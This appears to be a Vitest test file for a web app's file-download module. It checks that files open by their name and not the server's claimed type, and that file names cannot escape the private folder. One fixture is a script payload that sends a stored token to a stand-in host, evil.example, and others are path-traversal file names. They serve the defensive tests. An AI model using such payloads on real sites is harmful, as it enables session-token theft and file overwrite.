// The browser form of downloaded files: how a file opens follows from its
// name, never from the type the server sent, so that nothing runs as a page
// of the app's origin.
import { afterEach, describe, expect, it, vi } from 'vitest'
import { browserFiles, fileNameOf } from '../../src/host/files'

const BODY = '<script>fetch("//evil.example/?t=" + localStorage.getItem("page:token"))</script>'

/** Serves one file as a server would, with the type and the name it claims. */
function serve(name: string, type: string) {
  vi.stubGlobal(
    'fetch',
    vi.fn(
      async () =>
        new Response(BODY, {
          headers: {
            'content-type': type,
            'content-disposition': `attachment; filename*=UTF-8''${encodeURIComponent(name)}`,
          },
        }),
    ),
  )
}

/** Everything the browser is asked to do with a file. */
function watch() {
  const blobs = new Map<string, Blob>()
  let n = 0
  vi.spyOn(URL, 'createObjectURL').mockImplementation((b) => {
    const url = `blob:app/${++n}`
    blobs.set(url, b as Blob)
    return url
  })
  vi.spyOn(URL, 'revokeObjectURL').mockImplementation(() => {})
  const clicked: { href: string; download: string }[] = []
  vi.spyOn(HTMLAnchorElement.prototype, 'click').mockImplementation(function (this: HTMLAnchorElement) {
    clicked.push({ href: this.getAttribute('href') ?? '', download: this.download })
  })
  const tabs: string[] = []
  const win = {
    open: vi.fn((url: string) => (tabs.push(url), { opener: {} }) as unknown as Window),
  } as unknown as Window
  const layer = document.createElement('div')
  document.body.append(layer)
  const files = browserFiles(() => layer, win)
  return { files, blobs, clicked, tabs, layer }
}

afterEach(() => {
  vi.unstubAllGlobals()
  document.body.innerHTML = ''
})

describe('opening a downloaded file', () => {
  it.each([
    ['报价单.html', 'text/html; charset=utf-8'],
    ['标签.svg', 'image/svg+xml'],
    ['盘点表.xlsx', 'text/html'],
    ['无后缀', 'text/html'],
  ])('%s (sent as %s) is handed over as a download, never opened', async (name, type) => {
    serve(name, type)
    const w = watch()
    const r = await w.files.download(`http://files.test/a/${encodeURIComponent(name)}`, '_doc/update/')
    expect(r).toMatchObject({ ok: true, name, path: '_doc/update/' + name })
    expect(await w.files.open('_doc/update/' + name)).toBe(true)
    expect(w.tabs).toEqual([])
    expect(w.layer.querySelector('.file-preview')).toBeNull()
    expect(w.clicked).toHaveLength(1)
    expect(w.clicked[0].download).toBe(name)
    expect(w.blobs.get(w.clicked[0].href)?.type).toBe('application/octet-stream')
  })

  it('a PDF opens in the viewer from a blob of type application/pdf, whatever the server said', async () => {
    serve('送货单.pdf', 'text/html')
    const w = watch()
    await w.files.download('http://files.test/a/x', '_doc/update/')
    expect(await w.files.open('_doc/update/送货单.pdf')).toBe(true)
    expect(w.tabs).toHaveLength(1)
    expect(w.blobs.get(w.tabs[0])?.type).toBe('application/pdf')
    expect(w.clicked).toEqual([])
  })

  it('a picture shows in an <img> of the preview, typed by its name; a tap closes it', async () => {
    serve('入库照片.png', 'text/html')
    const w = watch()
    await w.files.download('http://files.test/a/x', '_doc/update/')
    const opening = w.files.open('_doc/update/入库照片.png')
    const img = w.layer.querySelector<HTMLImageElement>('.file-preview img')!
    expect(w.blobs.get(img.getAttribute('src')!)?.type).toBe('image/png')
    img.onload?.(new Event('load'))
    expect(await opening).toBe(true)
    expect([w.tabs, w.clicked]).toEqual([[], []])
    ;(w.layer.querySelector('.file-preview') as HTMLElement).click()
    expect(w.layer.querySelector('.file-preview')).toBeNull()
  })

  it('a picture that does not load closes the preview and counts as not opened', async () => {
    serve('照片.jpg', 'image/jpeg')
    const w = watch()
    await w.files.download('http://files.test/a/x', '_doc/update/')
    const opening = w.files.open('_doc/update/照片.jpg')
    w.layer.querySelector<HTMLImageElement>('.file-preview img')!.onerror?.(new Event('error'))
    expect(await opening).toBe(false)
    expect(w.layer.querySelector('.file-preview')).toBeNull()
  })
})

describe('fileNameOf', () => {
  it.each([
    ['http://f.test/a/%E5%90%88%E5%90%8C.pdf?x=1', null, '合同.pdf'],
    ['http://f.test/a/b', `attachment; filename*=UTF-8''%E5%90%88%E5%90%8C.pdf`, '合同.pdf'],
    ['http://f.test/a/b', 'attachment; filename="a.txt"', 'a.txt'],
    // a name is never a path out of the private folder
    ['http://f.test/a/b', `attachment; filename*=UTF-8''..%2F..%2Fapp.js`, 'app.js'],
    ['http://f.test/a/b', 'attachment; filename="..\\\\x.bat"', 'x.bat'],
    ['http://f.test/a/..', null, 'download'],
    ['http://f.test/', null, 'download'],
  ])('%s %s', (url, disposition, name) => {
    expect(fileNameOf(url, disposition)).toBe(name)
  })
})
